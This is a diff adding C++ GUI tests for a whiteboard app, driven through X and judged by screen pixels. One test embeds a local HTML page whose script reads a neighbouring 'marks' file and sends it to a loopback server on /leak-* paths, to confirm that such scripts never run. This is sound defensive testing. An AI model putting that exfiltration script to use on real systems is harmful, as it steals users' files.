@@ -1,0 +1,466 @@
+// Documents in the built board on a real X server (Xvfb) under openbox,
+// driven through XTest as a teacher drives it and judged on the root
+// window's pixels: a local web page typed in, saved and opened again, whose
+// script never runs; the page commands of the toolbar after File > Open.
+#include <QtCore/QDir>
+#include <QtCore/QFile>
+#include <QtCore/QPointer>
+#include <QtCore/QProcess>
+#include <QtCore/QTemporaryDir>
+#include <QtCore/QUrl>
+#include <QtGui/QIcon>
+#include <QtGui/QPainter>
+#include <QtGui/QScreen>
+#include <QtNetwork/QTcpServer>
+#include <QtNetwork/QTcpSocket>
+#include <QtWidgets/QApplication>
+
+#include <gtest/gtest.h>
+
+#include <algorithm>
+#include <csignal>
+#include <functional>
+#include <memory>
+#include <optional>
+#include <random>
+#include <unistd.h>
+#include <vector>
+
+#include "board/resources/board_resources.h"
+#include "board/scene/page_scene.h"
+#include "board/shell/document/document_file.h"
+#include "board/shell/window/tests/openbox.h"
+#include "board/shell/window/tests/x_drive.h"
+#include "testing/support/installed.h"
+#include "testing/support/timing.h"
+#include "testing/support/x_server.h"
+
+namespace {
+
+using namespace xdrive;
+
+#define REQUIRE_PROGRAM(name, ...) \
+  NORVASH_NEEDS_INSTALLED(QProcess::execute(QStringLiteral(name), {__VA_ARGS__}) == 0, name)
+
+QImage screen() { return QGuiApplication::primaryScreen()->grabWindow(0).toImage(); }
+
+bool near(QRgb p, QColor c, int by = 30) {
+  return qAbs(qRed(p) - c.red()) <= by && qAbs(qGreen(p) - c.green()) <= by && qAbs(qBlue(p) - c.blue()) <= by;
+}
+
+// Pixels near `colour` inside `area` of the screen.
+int countIn(const QImage& shot, const QRect& area, QColor colour) {
+  const QRect r = area & shot.rect();
+  int n = 0;
+  for (int y = r.top(); y <= r.bottom(); ++y)
+    for (int x = r.left(); x <= r.right(); ++x) n += near(shot.pixel(x, y), colour);
+  return n;
+}
+
+// Pages of one colour with the marker: where it shows gives the page's
+// origin on the screen, and its colour tells which document is shown.
+bool writeDocument(const QString& path, int pageCount, QColor colour) {
+  std::vector<std::unique_ptr<PageScene>> pages;
+  QList<PageScene*> list;
+  for (int n = 0; n < pageCount; ++n) {
+    auto page = std::make_unique<PageScene>();
+    page->setSceneRect(0, 0, 1918, 1078);
+    page->setPageColor(colour);
+    QPixmap background(1918, 1078);
+    background.fill(colour);
+    {
+      QPainter marking(&background);
+      marking.fillRect(QRect(kMarker, QSize(12, 12)), QColor(255, 140, 0));
+    }
+    page->setBackgroundImage(background);
+    page->setBackgroundLayout(0);
+    list.append(page.get());
+    pages.push_back(std::move(page));
+  }
+  return docfile::saveDocumentFile(path, QSizeF(1918, 1078), list);
+}
+
+// The board program from a private folder with a private home, its window
+// maximised by openbox.
+class RealBoard {
+ public:
+  ~RealBoard() {
+    if (process_.state() != QProcess::NotRunning) {
+      ::kill(static_cast<pid_t>(process_.processId()), SIGKILL);
+      process_.waitForFinished(testsupport::Scaled(60000));
+    }
+  }
+  QString window() const { return window_; }
+  // Empty when it started and fills the screen, else what went wrong.
+  QString start(const QStringList& arguments) {
+    if (!program_.isValid() || !home_.isValid()) return "no folders";
+    if (!installBoard(program_.path())) return "no program";
+    if (!runBoard(process_, program_.path(), arguments, home_.path(), home_.path())) return "it did not start";
+    window_ = newWindow("^WhiteBoard_Vrk$");
+    if (window_.isEmpty()) return "no window";
+    testsupport::XServer x;
+    const unsigned long id = window_.toULong();
+    const auto maximised = [&] {
+      const std::vector<std::string> state = x.atoms(id, "_NET_WM_STATE");
+      const testsupport::XRect r = x.geometry(id);
+      return std::count(state.begin(), state.end(), "_NET_WM_STATE_MAXIMIZED_VERT") &&
+             std::count(state.begin(), state.end(), "_NET_WM_STATE_MAXIMIZED_HORZ") && r.x == 0 && r.y == 0 &&
+             r.width == 1920 && r.height == 1080;
+    };
+    if (!waitFor(maximised)) return "the window manager did not maximise it";
+    return QString();
+  }
+
+ private:
+  QTemporaryDir program_, home_;
+  QProcess process_;
+  QString window_;
+};
+
+// The page's origin on the screen once a page of `colour` is shown.
+std::optional<QPoint> shownPage(QColor colour) {
+  std::optional<QPoint> origin;
+  waitFor([&] {
+    const QImage shot = screen();
+    origin = pageOrigin(shot);
+    return origin && shot.rect().contains(*origin + kMarker + QPoint(30, 30)) &&
+           near(shot.pixel(*origin + kMarker + QPoint(30, 30)), colour, 4);
+  });
+  return origin;
+}
+
+// File > Open with `path` typed into the file dialog; empty when done.
+QString openThroughMenu(const QString& window, const QString& path) {
+  const QStringList old = windows("^Open File$");
+  menuEntry(window, 0, {"Down"});  // file: open
+  const QString dialog = newWindow("^Open File$", old);
+  if (dialog.isEmpty()) return "no file dialog";
+  answer(dialog, path);
+  if (!waitFor([&] { return windows("^Open File$").isEmpty(); })) return "the file dialog stayed";
+  return QString();
+}
+
+// --- The toolbars ---------------------------------------------------------------------------
+
+int saturation(QRgb p) {
+  return std::max({qRed(p), qGreen(p), qBlue(p)}) - std::min({qRed(p), qGreen(p), qBlue(p)});
+}
+
+enum class Command { Missing, Enabled, Disabled };
+
+const char* named(Command c) {
+  switch (c) {
+    case Command::Missing: return "not found";
+    case Command::Enabled: return "enabled";
+    case Command::Disabled: return "disabled";
+  }
+  return "?";
+}
+
+// Where the toolbars show a command's icon and how: the first place in
+// `band` where the icon's opaque part shows in its own colours (enabled), or
+// in grey ink with the toolbar's light ground where it is clear (disabled).
+struct ToolbarIcon {
+  QPoint centre;
+  Command state = Command::Missing;
+};
+ToolbarIcon toolbarIcon(const QImage& shot, const char* resource, const QRect& band = QRect(0, 40, 1920, 160)) {
+  initBoardResources();
+  const QImage icon =
+      QIcon(QString::fromLatin1(resource)).pixmap(QSize(36, 32)).toImage().convertToFormat(QImage::Format_ARGB32);
+  std::vector<QPoint> opaque, clear;
+  for (int y = 0; y < icon.height(); ++y)
+    for (int x = 0; x < icon.width(); ++x) {
+      if (qAlpha(icon.pixel(x, y)) == 255) opaque.emplace_back(x, y);
+      if (qAlpha(icon.pixel(x, y)) == 0) clear.emplace_back(x, y);
+    }
+  // Spread, so most places fail at their first few pixels.
+  std::shuffle(opaque.begin(), opaque.end(), std::mt19937(7));
+  std::shuffle(clear.begin(), clear.end(), std::mt19937(7));
+  // Grey ink where the icon is opaque, the light ground where it is clear.
+  const auto ink = [](QPoint, QRgb p) { return qGray(p) < 215 && saturation(p) <= 12; };
+  const auto ground = [](QPoint, QRgb p) { return qGray(p) > 225; };
+  const auto own = [&](QPoint i, QRgb p) { return near(p, QColor(icon.pixel(i)), 24); };
+  const auto fits = [&](QPoint at, const std::vector<QPoint>& points, const std::function<bool(QPoint, QRgb)>& kind) {
+    const int allowed = int(points.size()) / 10;
+    int misses = 0;
+    for (const QPoint& p : points)
+      if (!kind(p, shot.pixel(at + p)) && ++misses > allowed) return false;
+    return true;
+  };
+  const QRect r = band & shot.rect();
+  for (int y = r.top(); y + icon.height() <= r.bottom(); ++y)
+    for (int x = r.left(); x + icon.width() <= r.right(); ++x) {
+      const QPoint at(x, y);
+      const QPoint centre = at + QPoint(icon.width() / 2, icon.height() / 2);
+      if (fits(at, opaque, own)) return {centre, Command::Enabled};
+      if (fits(at, opaque, ink) && fits(at, clear, ground)) return {centre, Command::Disabled};
+    }
+  return {};
+}
+
+// --- A local web page ----------------------------------------------------------------------
+
+const QColor kPage(244, 240, 226);
+const QColor kLocal(200, 30, 40);   // the local page's own background
+const QColor kLink(30, 80, 220);    // the block of its link
+const QColor kWeb(40, 170, 60);     // the web page's own background
+const QColor kScript(150, 40, 190);  // what every script paints
+
+// A web server on loopback: it serves the web page and keeps the path of
+// every request it is sent, so a request a page's script sends shows.
+class LoopbackSite : public QTcpServer {
+ public:
+  LoopbackSite() { listen(QHostAddress::LocalHost); }
+  QString address(const QString& path) const {
+    return QStringLiteral("http://127.0.0.1:%1%2").arg(serverPort()).arg(path);
+  }
+  QStringList asked;
+  int askedFor(const QString& prefix) const {
+    return int(std::count_if(asked.begin(), asked.end(), [&](const QString& p) { return p.startsWith(prefix); }));
+  }
+
+ protected:
+  void incomingConnection(qintptr handle) override {
+    auto* socket = new QTcpSocket(this);
+    socket->setSocketDescriptor(handle);
+    connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
+    auto request = std::make_shared<QByteArray>();
+    connect(socket, &QTcpSocket::readyRead, socket, [this, socket, request] {
+      *request += socket->readAll();
+      if (!request->contains("\r\n\r\n") || request->size() > 65536) return;
+      asked << QString::fromLatin1(request->split(' ').value(1));
+      // The web page paints itself by its script and says so.
+      const QByteArray body = QStringLiteral("<html><body style='margin:0;background:%1'><h1>On the web</h1><script>"
+                                             "document.body.style.background = '%2';"
+                                             "new Image().src = '/ran?' + Date.now();"
+                                             "</script></body></html>")
+                                  .arg(kWeb.name(), kScript.name())
+                                  .toUtf8();
+      socket->write("HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nCache-Control: no-store\r\nConnection: close\r\n"
+                    "Content-Length: " +
+                    QByteArray::number(body.size()) + "\r\n\r\n" + body);
+      socket->disconnectFromHost();
+    });
+  }
+};
+
+// The local page: its own colour, a link to the web page at its top-left,
+// and a script that would paint it, read a file beside it and call the
+// server in every way it can.
+QByteArray localPage(const QString& secret, const LoopbackSite& site) {
+  return QStringLiteral(
+             "<html><body style='margin:0;background:%1'>"
+             "<a href='%2' style='display:block;width:300px;height:200px;background:%3'></a>"
+             "<script>"
+             "document.body.style.background = '%4';"
+             "try { var r = new XMLHttpRequest(); r.open('GET', '%5', false); r.send();"
+             "  new Image().src = '%6/leak-read?' + encodeURIComponent(r.responseText); } catch (e) {}"
+             "new Image().src = '%6/leak-image';"
+             "try { var x = new XMLHttpRequest(); x.open('POST', '%6/leak-post'); x.send('hello'); } catch (e) {}"
+             "try { window.open('%6/leak-window'); } catch (e) {}"
+             "</script></body></html>")
+      .arg(kLocal.name(), site.address("/web"), kLink.name(), kScript.name(), QUrl::fromLocalFile(secret).toString(),
+           site.address(QString()))
+      .toUtf8();
+}
+
+TEST(LocalWebPage, ShowsAsWrittenTypedSavedAndReopenedAndRunsNothing) {
+  REQUIRE_PROGRAM("xdotool", "version");
+  REQUIRE_PROGRAM("openbox", "--version");
+  if (QGuiApplication::platformName() != QLatin1String("xcb")) GTEST_SKIP() << "needs an X server";
+  Openbox openbox;
+  ASSERT_TRUE(openbox.start()) << "openbox did not take the screen";
+
+  QTemporaryDir files;
+  ASSERT_TRUE(files.isValid());
+  LoopbackSite site;
+  ASSERT_TRUE(site.isListening());
+  const QString secret = files.filePath("marks.txt");
+  {
+    QFile f(secret);
+    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+    f.write("the marks of the class");
+  }
+  const QString lesson = files.filePath("lesson.html");
+  {
+    QFile f(lesson);
+    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+    f.write(localPage(secret, site));
+  }
+  const QString address = QUrl::fromLocalFile(lesson).toString();
+  const QString document = files.filePath("lesson.lmz");
+  ASSERT_TRUE(writeDocument(document, 1, kPage));
+
+  RealBoard board;
+  const QString failure = board.start({document});
+  ASSERT_TRUE(failure.isEmpty()) << failure.toStdString();
+  const QString window = board.window();
+  std::optional<QPoint> origin = shownPage(kPage);
+  ASSERT_TRUE(origin) << "the document's page is not on the screen";
+  const auto on = [&](QPoint page) { return *origin + page; };
+  // The object takes (200, 100, 600, 530) of the page, its page below the
+  // bar of 28 pixels; the link is the page's top-left 300 x 200.
+  const QRect view(200, 128, 600, 502);
+  const QRect link(210, 138, 280, 180);
+  const QRect beside(520, 350, 260, 260);
+  const auto area = [&](QRect r) { return QRect(on(r.topLeft()), r.size()); };
+
+  // The local page as it is written: its colours, and none a script paints.
+  QImage shot;
+  const auto asWritten = [&](const QString& name) -> QString {
+    const auto shows = [&] {
+      shot = screen();
+      return countIn(shot, area(link), kLink) >= link.width() * link.height() * 9 / 10 &&
+             countIn(shot, area(beside), kLocal) >= beside.width() * beside.height() * 9 / 10;
+    };
+    waitFor(shows);
+    keep(shot, "local_page_" + name);
+    if (const int painted = countIn(shot, area(view), kScript))
+      return QStringLiteral("its script ran: %1 pixels of its colour").arg(painted);
+    if (!shows())
+      return QStringLiteral("%1 pixels of the link and %2 of the page on the screen")
+          .arg(countIn(shot, area(link), kLink))
+          .arg(countIn(shot, area(beside), kLocal));
+    return QString();
+  };
+  // The web page once its script painted it.
+  const auto webPageRan = [&](const QString& name, int before) -> QString {
+    const auto ran = [&] {
+      shot = screen();
+      return site.askedFor("/ran") > before && countIn(shot, area(beside), kScript) >= beside.width() * beside.height() * 9 / 10;
+    };
+    waitFor(ran);
+    keep(shot, "local_page_" + name);
+    return ran() ? QString() : QStringLiteral("the web page's script did not run (%1 calls)").arg(site.askedFor("/ran"));
+  };
+
+  // Insert, Web page, the local page's address typed.
+  const QStringList oldDialogs = windows("^Insert web linker$");
+  menuEntry(window, 4, {"Up"});  // insert: web page, its last entry
+  const QString dialog = newWindow("^Insert web linker$", oldDialogs);
+  ASSERT_FALSE(dialog.isEmpty()) << "no address dialog";
+  answer(dialog, address);
+  QString problem = asWritten("typed");
+  ASSERT_TRUE(problem.isEmpty()) << "typed: " << problem.toStdString();
+
+  // File > Save writes over the document it came from.
+  QByteArray stored;
+  {
+    QDataStream s(&stored, QIODevice::WriteOnly);
+    s << address;
+  }
+  menuEntry(window, 0, {"Down", "Down"});  // file: save
+  const auto saved = [&] {
+    QFile f(document);
+    return f.open(QIODevice::ReadOnly) && f.readAll().contains(stored.mid(4));
+  };
+  ASSERT_TRUE(waitFor(saved)) << "the document was not saved with the page's address";
+
+  // File > New: the object goes with its page.
+  menuEntry(window, 0, {});  // file: new
+  ASSERT_TRUE(waitFor([&] { return countIn(screen(), area(view), kLocal) == 0 && !pageOrigin(screen()); }))
+      << "the page stayed after File > New";
+
+  // File > Open of the saved document: the page shows again.
+  problem = openThroughMenu(window, document);
+  ASSERT_TRUE(problem.isEmpty()) << problem.toStdString();
+  origin = shownPage(kPage);
+  ASSERT_TRUE(origin) << "the reopened document's page is not on the screen";
+  problem = asWritten("reopened");
+  ASSERT_TRUE(problem.isEmpty()) << "reopened: " << problem.toStdString();
+
+  // The control: its link, clicked with the select tool, leads to a web
+  // page whose script runs.
+  const ToolbarIcon select = toolbarIcon(screen(), ":/UI/Icon/edit_select.png");
+  ASSERT_EQ(select.state, Command::Enabled) << "no select button";
+  xdotool(at(select.centre) + QStringList{"click", "1"});
+  xdotool(at(on(link.center())) + QStringList{"click", "1"});
+  problem = webPageRan("web_page_followed", 0);
+  ASSERT_TRUE(problem.isEmpty()) << "link followed: " << problem.toStdString();
+
+  // Back, through the bar's second button: the local page again, and its
+  // script stays off though the page before ran one.
+  const QPoint backButton(200 + 600 - 100 + 26 + 12, 100 + 3 + 12);
+  const QPoint forwardButton = backButton + QPoint(26, 0);
+  xdotool(at(on(backButton)) + QStringList{"click", "1"});
+  problem = asWritten("back");
+  EXPECT_TRUE(problem.isEmpty()) << "back: " << problem.toStdString();
+
+  // Forward: the web page runs its script again. Its call comes after any
+  // the local page could have made, so none can still be on its way.
+  const int calls = site.askedFor("/ran");
+  xdotool(at(on(forwardButton)) + QStringList{"click", "1"});
+  problem = webPageRan("web_page_forward", calls);
+  EXPECT_TRUE(problem.isEmpty()) << "forward: " << problem.toStdString();
+  EXPECT_EQ(site.askedFor("/leak"), 0) << "the local page reached the server: " << site.asked.join(' ').toStdString();
+  EXPECT_GE(site.askedFor("/web"), 1);
+}
+
+// --- Page commands after File > Open ---------------------------------------------------------
+
+// --- Page commands after File > Open ---------------------------------------------------------
+
+TEST(PageCommands, FollowTheDocumentOpened) {
+  REQUIRE_PROGRAM("xdotool", "version");
+  REQUIRE_PROGRAM("openbox", "--version");
+  if (QGuiApplication::platformName() != QLatin1String("xcb")) GTEST_SKIP() << "needs an X server";
+  Openbox openbox;
+  ASSERT_TRUE(openbox.start()) << "openbox did not take the screen";
+
+  QTemporaryDir files;
+  ASSERT_TRUE(files.isValid());
+  const QColor severalColour(240, 255, 224), oneColour(224, 236, 255);
+  const QString several = files.filePath("three pages.lmz");
+  const QString one = files.filePath("one page.lmz");
+  ASSERT_TRUE(writeDocument(several, 3, severalColour));
+  ASSERT_TRUE(writeDocument(one, 1, oneColour));
+
+  RealBoard board;
+  const QString failure = board.start({several});
+  ASSERT_TRUE(failure.isEmpty()) << failure.toStdString();
+  const QString window = board.window();
+
+  // Each row: how the document comes, which, and the state the teacher
+  // must see of Previous Page and Next Page on the toolbar. A document
+  // opens on its last page.
+  const struct {
+    const char* name;
+    QString path;
+    bool fromMenu;
+    QColor colour;
+    Command previous, next;
+  } rows[] = {
+      {"several_pages_from_the_command_line", several, false, severalColour, Command::Enabled, Command::Disabled},
+      {"one_page_through_file_open", one, true, oneColour, Command::Disabled, Command::Disabled},
+      {"several_pages_through_file_open", several, true, severalColour, Command::Enabled, Command::Disabled},
+      {"one_page_again", one, true, oneColour, Command::Disabled, Command::Disabled},
+  };
+  for (const auto& row : rows) {
+    if (row.fromMenu) {
+      const QString problem = openThroughMenu(window, row.path);
+      if (!problem.isEmpty()) {
+        ADD_FAILURE() << row.name << ": " << problem.toStdString();
+        continue;
+      }
+    }
+    if (!shownPage(row.colour)) {
+      ADD_FAILURE() << row.name << ": the document's page is not on the screen";
+      keep(screen(), QStringLiteral("page_commands_") + row.name);
+      continue;
+    }
+    QImage shot;
+    Command previous = Command::Missing, next = Command::Missing;
+    waitFor([&] {
+      shot = screen();
+      previous = toolbarIcon(shot, ":/UI/Icon/view_lastpage.png").state;
+      next = toolbarIcon(shot, ":/UI/Icon/view_nextpage.png").state;
+      return previous == row.previous && next == row.next;
+    });
+    keep(shot, QStringLiteral("page_commands_") + row.name);
+    EXPECT_EQ(named(previous), std::string(named(row.previous))) << row.name << ": Previous Page";
+    EXPECT_EQ(named(next), std::string(named(row.next))) << row.name << ": Next Page";
+  }
+}
+
+}  // namespace
